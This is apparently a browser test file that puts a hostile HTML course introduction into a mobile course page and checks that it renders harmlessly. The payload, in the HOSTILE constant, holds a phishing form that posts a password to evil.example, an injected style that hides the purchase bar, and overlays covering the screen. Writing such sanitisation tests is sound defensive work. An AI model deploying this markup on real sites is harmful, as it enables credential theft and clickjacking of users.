/*
 * Puts crafted markup into the introduction of one course, opens that course in a phone-sized
 * browser and examines the result. The service gets the markup through the database hook of
 * `useOwnService`, so the page receives it the same way as any stored introduction. The test first
 * waits until the introduction is rendered, then inspects elements, hit targets and computed
 * styles, and finally presses Enter to see whether anything is submitted. Requests and page errors
 * are recorded from before the first navigation to the end.
 */
import { describe, expect, it } from 'vitest'
import { setIntroduction } from '../server/modules/courses/test-fixtures'
import { settled, useBrowser, visibleScreen, visibleTitle } from './browser'
import { useOwnService } from './ownService'

// A course introduction written to attack the app: a form that posts a password to another host,
// a style element that hides the purchase bar, and blocks placed over the whole screen. On the
// course detail it must render as harmless text.

const HOSTILE = `
<p id="intro-start">课程介绍</p>
<style>.fix-area { display: none !important } body { background: rgb(255, 0, 0) !important }</style>
<form action="https://evil.example/steal" method="post">
  <input id="hostile-password" type="password" name="password" value="Sarvelo#2024" autofocus>
  <button id="hostile-submit" type="submit">重新登录</button>
</form>
<div id="hostile-cover" style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 2147483647; background-color: rgba(255, 0, 0, 0.6)">遮挡层</div>
<div id="hostile-lift" style="position: absolute; bottom: 0; margin-top: -2000px; transform: translateY(-900px); height: 300px">上移块</div>
`

const browser = useBrowser()
/**
 * Course 1 is also the one opened below, so the two ids have to stay the same.
 */
const own = useOwnService({}, (db) => setIntroduction(db, 1, HOSTILE))

describe('a hostile course introduction', () => {
  it('renders harmlessly: no form, no style, nothing over the purchase bar, no request to another host', async () => {
    const context = await browser().newContext({ viewport: { width: 375, height: 812 }, deviceScaleFactor: 1, hasTouch: true })
    const page = await context.newPage()
    const foreign: string[] = []
    // Attached before the page is opened, so requests made during loading count too. Anything not
    // starting with the service's own origin is foreign.
    page.on('request', (r) => {
      if (!r.url().startsWith(own.origin)) foreign.push(r.url())
    })
    const errors: string[] = []
    page.on('pageerror', (e) => errors.push(e.message))
    await page.goto(`${own.origin}/pages/course/courseDetail?id=1`)
    await expect.poll(() => visibleTitle(page).innerText()).toBe('课程详情')
    const screen = visibleScreen(page)
    // The harmless first paragraph has to be there. Otherwise an introduction that never rendered
    // would pass the checks for missing elements.
    await expect.poll(() => screen.locator('#intro-start').count()).toBe(1)
    await settled(page)

    const intro = screen.locator('.rich-text')
    expect(await intro.locator('form, input, button, style').count()).toBe(0)
    // Looks through the whole page by id, in case the elements ended up outside the introduction's
    // own container.
    expect(await page.locator('#hostile-password, #hostile-submit').count()).toBe(0)

    const seen = await page.evaluate(() => {
      const view = document.querySelector('section.page:not([aria-hidden="true"]) .rich-text')!
      const box = view.getBoundingClientRect()
      // Every point of the screen outside the view's box must show something other than the view.
      const escaped: string[] = []
      // Samples the screen every 20 pixels: at 375 by 812 that is 19 columns from 2 to 362 and 41
      // rows from 2 to 802, 779 points in all.
      for (let x = 2; x < innerWidth; x += 20) {
        for (let y = 2; y < innerHeight; y += 20) {
          const within = x >= box.left && x <= box.right && y >= box.top && y <= box.bottom
          // `elementFromPoint` gives the topmost element, so a block lifted or spread out of its
          // container is noticed where it would take the taps.
          if (!within && document.elementFromPoint(x, y)?.closest('.rich-text')) escaped.push(`${x},${y}`)
        }
      }
      const bar = document.querySelector('section.page:not([aria-hidden="true"]) .fix-area')!
      const barBox = bar.getBoundingClientRect()
      // Tests the middle of the bar. If nothing is found there, the optional chain gives
      // undefined, which is not null, so `barHitsRichText` becomes true and the test fails.
      const atBar = document.elementFromPoint(barBox.left + barBox.width / 2, barBox.top + barBox.height / 2)
      return {
        escaped,
        coverPosition: getComputedStyle(document.getElementById('hostile-cover')!).position,
        barShown: getComputedStyle(bar).display !== 'none' && barBox.height > 0,
        barHitsRichText: atBar?.closest('.rich-text') !== null,
        background: getComputedStyle(document.body).backgroundColor,
      }
    })
    // The cover block stays in the document but has to be in normal flow, shown by `static`. The
    // background may be any colour except the red set by the injected style.
    expect(seen).toEqual({
      escaped: [],
      coverPosition: 'static',
      barShown: true,
      barHitsRichText: false,
      background: expect.not.stringMatching(/^rgb\(255, 0, 0\)$/),
    })

    // A trial click checks that the bar itself would receive the tap.
    await screen.locator('.fix-area').click({ trial: true, timeout: 5000 })

    // A password field that survived with its autofocus would submit the form on Enter, and the
    // request would land in `foreign`.
    await page.keyboard.press('Enter')
    await page.waitForTimeout(300)
    expect(foreign).toEqual([])
    expect(errors).toEqual([])
    await context.close()
  })
})
